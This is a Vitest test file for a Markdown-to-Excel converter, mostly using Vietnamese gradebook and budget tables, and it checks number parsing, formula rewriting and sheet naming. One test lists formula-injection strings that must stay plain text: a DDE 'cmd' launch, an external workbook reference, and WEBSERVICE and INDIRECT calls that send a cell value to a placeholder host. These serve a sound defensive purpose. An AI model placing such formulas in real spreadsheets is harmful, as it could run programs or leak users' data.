import { expect, test } from "vitest";
import { packageParts, packageProblems } from "../../testing/office-package.ts";
import { writeXlsx } from "../office-files.ts";
import { cellRef, parseCellNumber, rewriteFormula } from "./cells.ts";
import { fileSheetTables, sheetNames } from "./tables.ts";

test.each([
  ["1.234", 1234],
  ["-1.234", -1234],
  ["1,234", 1.234],
  ["0.125", 0.125],
  ["-0.125", -0.125],
  ["1234.567", 1234.567],
  ["12.500.000", 12_500_000],
  ["0912345678", null],
  ["0.125.000", null],
  ["12 000", null],
  ["1234567890123456", null],
])("the cell %s is the number %s", (text, number) => expect(parseCellNumber(text)).toBe(number));

test.each([
  ["= B2*$C$2", "B5*$C$5"],
  ['=SUM(B2;B3)*0,5&"a;1,5 B2"', 'SUM(B5,B6)*0.5&"a;1,5 B2"'],
  ["=B2*0,5", "B5*0.5"],
  ["=ROUND((B2*0,5)+1,2)", "ROUND((B5*0.5)+1,2)"],
  ["=-LOG10(B2)%+SUM(C:C)+IF(TRUE,,TODAY())", "-LOG10(B5)%+SUM(C:C)+IF(TRUE,,TODAY())"],
  ["=ifs(B2>=5;RANK.EQ(B2;B$2:B$9))", "_xlfn.IFS(B5>=5,_xlfn.RANK.EQ(B5,B$5:B$12))"],
  ["=SUM('Lớp 10A'!B2:B3)+Khác!B2", "SUM('Cô Lan''s'!B4:B5)+Khác!B2"],
])("the formula %s is stored as %s", (text, stored) =>
  expect(
    rewriteFormula(text, 3, (name) => (name === "Lớp 10A" ? { name: "Cô Lan's", rows: [], shift: 2 } : null)),
  ).toBe(stored),
);

test.each([
  "=> x = 2",
  "= 5 cm",
  "=x+1",
  "=(B2",
  "=B2)",
  "=B2 B3",
  "=B2+",
  "=B2;B3",
  "=()",
  "=cmd|'/c calc'!A1",
  "='[so.xlsx]A'!A1",
  '=WEBSERVICE("https://example.com/"&B2)',
  `=SUM(1;indirect("'https://example.com/"&B2&"'#A.A1"))`,
])("%s is text", (text) => expect(rewriteFormula(text, 0, () => null)).toBeNull());

test("columns after Z", () => expect([cellRef(25, 0), cellRef(26, 1), cellRef(49, 2)]).toEqual(["Z1", "AA2", "AX3"]));

test("sheets get names that Excel takes", () => {
  const titles = ["'Điểm: **10/A**?'", "điểm 10 a", null, `${"a".repeat(30)}'b`, "a".repeat(30), "😀".repeat(20)];
  expect(sheetNames(titles.map((title) => ({ title, note: null, rows: [] })))).toEqual([
    "Điểm 10 A",
    "điểm 10 a (2)",
    "Trang 3",
    "a".repeat(30),
    `${"a".repeat(27)} (2)`,
    "😀".repeat(15),
  ]);
});

test("a file without a table is one column of its lines", () =>
  expect(fileSheetTables("# A\nb\n---\n2) c\n@Cắt")).toEqual([
    { title: null, note: null, rows: [["A"], ["b"], ["2. c"]] },
  ]));

test("a workbook of two tables is valid, and its formulas follow the tables down their sheets", async () => {
  const bytes = await writeXlsx(`# Dự trù <kinh phí> & chi
Đơn vị: đồng
| Việc | =A1 | Giá | Tiền |
|-|-|-|-|
| Xe\u0001 ${"rất ".repeat(20)}dài | 4 | 3.500.000 | =B2*C2 |
| **Tổng cộng:** | | | **=SUM(D2:D2)** |

| STT | Phần |
|-|-|
| 1..2 | ='dự trù <kinh phí> & chi'!D$3/A2 |`);
  expect(await packageProblems(bytes, "xlsx")).toEqual([]);
  const parts = packageParts(bytes);
  const all = (sheet: number, pattern: RegExp) =>
    [...parts[`xl/worksheets/sheet${sheet}.xml`]!.matchAll(pattern)].map((match) => match.slice(1).join(" "));
  const VALUES = /<c r="(\w+)"[^>]*><[fv]>([^<]*)/g;
  expect(all(1, VALUES)).toEqual(["B5 4", "C5 3500000", "D5 B5*C5", "D6 SUM(D5:D5)"]);
  expect(all(1, /mergeCell ref="(.*?)"/g)).toEqual(["A1:D1", "A2:D2", "A6:C6"]);
  expect(all(1, /<row r="(\d+)" ht="(\d+)"/g)).toEqual(["1 26", "2 20", "4 36", "5 36"]);
  expect(all(2, VALUES).at(-1)).toBe("B5 'Dự trù &lt;kinh phí&gt; &amp; chi'!D$6/A5");
  expect(parts["xl/workbook.xml"]).toContain('fullCalcOnLoad="1"');
});

test("a column of names that is still to be filled has room for a name", async () => {
  const sheet = packageParts(await writeXlsx("| STT | Họ và tên |\n|-|-|\n| 1..35 | |"))["xl/worksheets/sheet1.xml"];
  expect(sheet).toContain('<col min="2" max="2" width="26"');
});

test("what a formula fetches or says, and a total's label, has room in its cell", async () => {
  const file = `## Kì I
| Khoản | Họ và tên |
|-|-|
| Thuê xe đi tham quan | |
## Năm
| STT | Khoản | Họ và tên | Loại | Số |
|-|-|-|-|-|
| 1 | ='Kì I'!A2 | ='Kì I'!B2 | =IF(E2>8,"Hoàn thành xuất sắc","") | =IF('Kì I'!A2="","",2) |
| Tổng cộng | Số em | | | =E2 |`;
  const sheet = packageParts(await writeXlsx(file))["xl/worksheets/sheet2.xml"]!;
  expect([...sheet.matchAll(/ width="(\d+)"/g)].map((match) => Number(match[1]))).toEqual([7, 26, 26, 25, 9]);
  expect(sheet).toContain('<row r="5" ht="36"');
});

const TERM = "Bảng điểm môn Toán lớp 10A1 năm học này, học kì";
test.each([
  [`${TERM} 2`, "Bảng điểm môn Toán lớp 10A1 (2)"],
  [`${TERM.replace(",", " —")} 2`, "Bảng điểm môn Toán lớp 10A1 (2)"],
  [`${TERM} 1`, "Bảng điểm môn Toán lớp 10A1 năm"],
  ["bảng điểm môn toán lớp 10A1 (2)", "Bảng điểm môn Toán lớp 10A1 (2)"],
  ["Bảng điểm môn Toán lớp 10A1 năm học", "Bảng điểm môn Toán lớp 10A1 năm"],
])("of two headings that begin alike, '%s' reads the sheet '%s'", async (written, name) => {
  const table = (heading: string, cell: string) => `## ${heading}\n| Điểm |\n|-|\n| ${cell} |\n`;
  const file = table(`${TERM} 1`, "7") + table(`${TERM} 2`, "9") + table("Cả năm", `='${written}'!A2`);
  expect(packageParts(await writeXlsx(file))["xl/worksheets/sheet3.xml"]).toContain(`<f>'${name}'!A4</f>`);
});
